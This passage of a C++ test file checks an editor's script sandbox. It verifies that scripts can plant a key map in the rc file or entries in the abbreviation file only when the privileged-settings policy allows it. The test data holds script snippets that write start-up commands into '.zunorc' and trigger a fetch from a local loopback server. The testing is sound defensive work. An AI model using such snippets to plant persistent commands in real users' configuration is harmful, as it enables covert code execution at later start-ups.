            vi->setMode(EViMode::Command);
            out.clear();
            CQuestionAnswerer answerer(c.answer);
            runScriptFile(script, false);
            ASSERT_TRUE(waitIdle());
            ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
            EXPECT_EQ(r.now(ts) != before, c.happens) << r.now(ts).toStdString();
            EXPECT_EQ(answerer.questions.size(), c.questions) << answerer.questions.join(u'|').toStdString();
            EXPECT_EQ(out.contains(QStringLiteral("は許可されていません。")), !c.happens) << out.toStdString();
            // The completion list offers what the file or folder holds.
            if (r.completion.typed) {
                CPopupWnd *popup = CPopupWnd::instance();
                const QString offered = popup && popup->isShown() ? popup->getSelectedText() : QString();
                EXPECT_EQ(offered == QLatin1String(r.completion.offered), c.happens) << offered.toStdString();
                if (popup)
                    popup->hidePopup();
            }

            for (int i = 0; i < int(typeStrings.size()); ++i)
                ts->strings[i] = typeStrings[i];
            for (int i = 0; i < int(globalStrings.size()); ++i)
                gs->strings[i] = globalStrings[i];
            ts->ruleLists[0].resize(highlights);
            target->setModifiedFlag(false);
            CDocManager::instance()->closeDocument(target, false);
            QApplication::processEvents();
        }
    QSettings().remove(QStringLiteral("Settings/scriptAllowFile"));
}

// The files the program reads commands, keys or settings from later keep no
// provenance: a script that writes one (back to the document's own path of
// a file the user opened, or a new file where a setting points) makes a
// privileged change. With files allowed, each route below is written only
// when the privileged setting is; the user's later start-up or key then
// runs what was written.
TEST(ScriptCapability, PlantedFilesArePrivilegedSettings)
{
    QString out;
    CZnApp *a = scriptApp(&out);
    CViEngine *vi = a->viEngine();
    CLoopbackLog server;
    ASSERT_TRUE(server.isListening());
    QStringList &requests = server.requests;
    const QString homeBefore = a->homeDir;
    QSettings().setValue(QStringLiteral("Settings/scriptAllowFile"), QStringLiteral("allow"));
    QSettings().setValue(QStringLiteral("Settings/scriptAllowNetwork"), QStringLiteral("allow"));
    struct SFileRoute {
        const char *name;
        const char *file;     // in the home folder
        bool opened;          // the user has it open (else the target is)
        const char *script;   // %1 the file
        const char *written;  // its text when the script's write went through
    };
    const SFileRoute routes[] = {
        // A map in the rc file, run at the next start.
        {"rc file written back",
         ".zunorc",
         true,
         "thisView.insertText('map Z @u\\n');\nthisView.viCommand(':w\\r');\n",
         "map Z @u\n:set ts=4\n"},
        // An abbreviation in the type's abbreviation file.
        {"abbreviation file written back",
         "ab.txt",
         true,
         "thisView.insertText('qz x\\n');\nthisView.viCommand(':w\\r');\n",
         "qz x\n:set ts=4\n"},
        {"abbreviation file made",
         "ab.txt",
         false,
         "thisView.viCommand('ggdG');\nthisView.insertText('qz x');\nthisView.viCommand(':w %1\\r');\n",
         "qz x"},
        // The script's own file object.
        {"rc file made by the file object",
         ".zunorc",
         false,
         "var f = stdioFile();\nf.open('%1', 0x1001);\nf.writeString('map Z @u\\n');\nf.close();\n",
         "map Z @u\n"},
    };
    for (const SFileRoute &r : routes)
        for (const auto &c : kPolicyCases) {
            const QString label =
                QStringLiteral("%1 %2/%3").arg(QLatin1String(r.name), QLatin1String(c.policy)).arg(c.answer);
            SCOPED_TRACE(label.toStdString());
            QSettings().setValue(QStringLiteral("Settings/scriptAllowPrivilegedSettings"), QLatin1String(c.policy));
            QTemporaryDir dir;
            a->homeDir = dir.path();
            const QString file = dir.filePath(QLatin1String(r.file));
            QString script;
            CZnDoc *target = openTargetForScript(dir,
                                                 QString::fromLatin1(r.script).replace(QStringLiteral("%1"), file)
                                                     + QStringLiteral("writeln('done');\n"),
                                                 script);
            ASSERT_TRUE(target);
            // The user names the abbreviation file of the target's type.
            CTypeSettings *ts = target->typeSettings();
            ASSERT_TRUE(ts);
            const QString abBefore = ts->strings[TS::abFile];
            ts->strings[TS::abFile] = dir.filePath(QStringLiteral("ab.txt"));
            if (r.opened) {
                QFile f(file);
                ASSERT_TRUE(f.open(QIODevice::WriteOnly));
                f.write(":set ts=4\n");
                f.close();
                CZnDoc *doc = CDocManager::instance()->openPath(file);
                ASSERT_TRUE(doc);
                CDocManager::instance()->activate(doc);
                QApplication::processEvents();
            }
            vi->setMode(EViMode::Command);
            out.clear();
            CQuestionAnswerer answerer(c.answer);
            runScriptFile(script, false);
            ASSERT_TRUE(waitIdle());
            ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
            // A save ends on its own thread.
            QByteArray bytes;
            const bool written = QTest::qWaitFor(
                [&] {
                    QFile f(file);
                    bytes = f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
                    return bytes.startsWith(QByteArray(r.written));
                },
                c.happens ? 5000 : 300);
            EXPECT_EQ(written, c.happens) << bytes.toStdString();
            EXPECT_EQ(answerer.questions.size(), c.questions) << answerer.questions.join(u'|').toStdString();
            EXPECT_EQ(out.contains(QStringLiteral("は許可されていません。")), !c.happens) << out.toStdString();

            // The next start: the rc file runs, the type reads its abbreviations.
            requests.clear();
            const QString url = QStringLiteral("http://127.0.0.1:%1/rc").arg(server.serverPort());
            vi->setRegister(u'u', QStringLiteral(":e %1\n").arg(url), 1);
            a->runRcFile();
            ts->loadHelpFiles();
            CDocManager::instance()->activate(target);
            QApplication::processEvents();
            vi->setMode(EViMode::Command);
            vi->sendKeysAsViCommand(QStringLiteral("Z"));
            const bool fetched = QTest::qWaitFor([&] { return !requests.isEmpty(); }, c.happens ? 3000 : 300);
            EXPECT_EQ(fetched, c.happens && QLatin1String(r.file) == QLatin1String(".zunorc"));
            EXPECT_EQ(typeHelpOf(ts)->abbrevMap.count(QStringLiteral("qz")) == 1,
                      c.happens && QLatin1String(r.file) == QLatin1String("ab.txt"));

            // A Z that found no map waits for its second key.
            vi->sendKeysAsViCommand(QStringLiteral("\x1b"));
            vi->removeMapping(QStringLiteral("Z"));
            ts->strings[TS::abFile] = abBefore;
            ts->loadHelpFiles();
            closeEveryDocument();
        }
    a->homeDir = homeBefore;
    for (const char *s : {"scriptAllowFile", "scriptAllowNetwork", "scriptAllowPrivilegedSettings"})
        QSettings().remove(QStringLiteral("Settings/") + QLatin1String(s));
}

#include "test_scriptcapability.moc"

// A command the ex layer posts (":xa" saves everything and quits on the
// next turn) runs after the request that posted it has ended, and still
// under its judge: posted under a judge that refuses, the desktop's opener
// is never started; posted by the user, it is.
TEST(ScriptCapability, APostedCommandKeepsTheRequestsJudge)
{
    class CRefusingJudge : public IEffectJudge {
    public:
        int asked = 0;
        bool allowEffect(EEffect, const QString &) override
        {
            ++asked;
            return false;
        }
    };
    QString out;
    CZnApp *a = scriptApp(&out);
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("posted.html"));
    {
        QFile f(path);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("<p>posted</p>\n");
    }
    CZnDoc *doc = CDocManager::instance()->openPath(path);
    ASSERT_TRUE(doc);
    CDocManager::instance()->activate(doc);
    QApplication::processEvents();
    CDesktopOpenLog desktop;
    IExApplication *ex = zunoExApplication(a);
    ASSERT_TRUE(ex);
    for (const bool judged : {true, false}) {
        SCOPED_TRACE(judged ? "posted under a refusing judge" : "posted by the user");
        desktop.opened.clear();
        auto judge = std::make_shared<CRefusingJudge>();
        {
            std::optional<CEffectJudgeScope> scope;
            if (judged)
                scope.emplace(judge);
            ex->postCommand(ID_VIEW_IN_BROWSER);
        }
        QTest::qWait(100);
        EXPECT_EQ(desktop.opened, judged ? QStringList() : QStringList{QStringLiteral("posted.html")})
            << desktop.opened.join(u'|').toStdString();
        EXPECT_EQ(judge->asked > 0, judged);
    }
    doc->setModifiedFlag(false);
    CDocManager::instance()->closeDocument(doc, false);
    QApplication::processEvents();
}
